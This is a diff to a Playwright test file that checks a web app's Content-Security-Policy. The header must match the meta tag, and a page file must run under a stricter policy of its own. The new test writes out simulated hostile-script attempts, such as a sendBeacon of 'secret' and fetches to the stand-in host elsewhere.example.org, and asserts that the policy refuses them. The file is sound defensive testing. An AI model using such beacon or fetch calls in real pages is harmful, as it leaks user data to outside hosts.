@@ -62,8 +62,10 @@ async function domViolations(page: Page): Promise<string[]> {
 
 test('the built page carries the policy and the browser enforces it', async ({ page }) => {
   const watch = await watchPolicy(page);
-  await page.goto('/');
+  const response = await page.goto('/');
   const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  // The server sends the same policy as a header.
+  expect(response?.headers()['content-security-policy']).toBe(policy);
   expect(policy).toContain("script-src 'self';");
   expect(policy).toContain(`connect-src 'self' ${hubOrigin} ${errorsOrigin};`);
   expect(policy).toContain("frame-src 'self';");
@@ -82,8 +84,9 @@ test('the built page carries the policy and the browser enforces it', async ({ p
   );
   expect(await page.evaluate(() => window.__inlineRan)).toBeUndefined();
   expect(fetched).toBe('refused');
+  // The page carries the policy twice, in its head and in the header: each copy reports.
   await expect
-    .poll(() => domViolations(page))
+    .poll(async () => [...new Set(await domViolations(page))])
     .toEqual([
       expect.stringMatching(/^script-src(-elem)? inline/),
       expect.stringMatching(/^connect-src https:\/\/elsewhere\.example\.org/),
@@ -154,4 +157,81 @@ test('the app and its custom pages run under the policy without a violation', as
 
   expect(await domViolations(page)).toEqual([]);
   expect(watch.violations).toEqual([]);
+});
+
+test('a page file runs under a policy of its own and reaches no outside host', async ({ page }) => {
+  const watch = await watchPolicy(page);
+  // Every request that gets as far as the network to a host outside; the policy stops the
+  // others before they leave the page.
+  const outside: string[] = [];
+  await page.route(
+    (url) => url.hostname !== 'localhost',
+    (route) => {
+      outside.push(route.request().url());
+      return route.fallback();
+    },
+  );
+  await prepareStart(page);
+  await page.clock.install();
+  await page.goto('/');
+  await runUntil(page, () => onDashboard(page));
+  await page.getByTestId('dashboard-card').filter({ hasText: 'Open Library' }).click();
+  const body = topFrame(page).locator('body');
+  await expect(topFrame(page).getByRole('heading', { name: 'Open Library' })).toBeVisible();
+  const before = outside.length;
+
+  // What a hostile page script would try: a beacon, a fetch (also to the hub, which the app may
+  // reach), a picture, an inline script and an object.
+  const tried = await body.evaluate(async (b, hub) => {
+    const doc = b.ownerDocument;
+    const win = doc.defaultView as Window & typeof globalThis;
+    win.navigator.sendBeacon('https://elsewhere.example.org/beacon', 'secret');
+    const fetched = await Promise.all(
+      ['https://elsewhere.example.org/x', `${hub}/collect`].map((url) =>
+        win.fetch(url, { mode: 'no-cors' }).then(
+          () => 'sent',
+          () => 'refused',
+        ),
+      ),
+    );
+    const img = doc.createElement('img');
+    img.src = 'https://elsewhere.example.org/pixel.png';
+    doc.body.append(img);
+    const script = doc.createElement('script');
+    script.textContent = 'window.__inlineRan = true';
+    doc.head.append(script);
+    const object = doc.createElement('object');
+    object.data = '/assets/flutter_sys_tovrani_error_page.html';
+    doc.body.append(object);
+    await new Promise((r) => img.addEventListener('error', r, { once: true }));
+    return { fetched, inlineRan: (win as Window).__inlineRan === true };
+  }, hubOrigin);
+  expect(tried).toEqual({ fetched: ['refused', 'refused'], inlineRan: false });
+  // Each is refused by the page's policy (and most by the header's copy of the app's as well).
+  const blocked = async () =>
+    (await domViolations(page)).map((v) => (v.startsWith('object-src') ? 'object-src' : v.split(' (')[0]));
+  await expect
+    .poll(async () => [...new Set(await blocked())].sort())
+    .toEqual(
+      [
+        `connect-src ${hubOrigin}/collect`,
+        'connect-src https://elsewhere.example.org/beacon',
+        'connect-src https://elsewhere.example.org/x',
+        'img-src https://elsewhere.example.org/pixel.png',
+        'object-src',
+        'script-src-elem inline',
+      ].sort(),
+    );
+  expect(outside.slice(before)).toEqual([]);
+
+  // The page's own policy, stricter than the app's.
+  const policy = await topFrame(page)
+    .locator('meta[http-equiv="Content-Security-Policy"]')
+    .getAttribute('content');
+  expect(policy).toContain("default-src 'none';");
+  expect(policy).toContain("connect-src 'self';");
+  expect(policy).toContain("object-src 'none';");
+  expect(policy).toMatch(/script-src 'self'(;|$)/);
+
+  expect(watch.violations.length).toBeGreaterThan(0);
 });
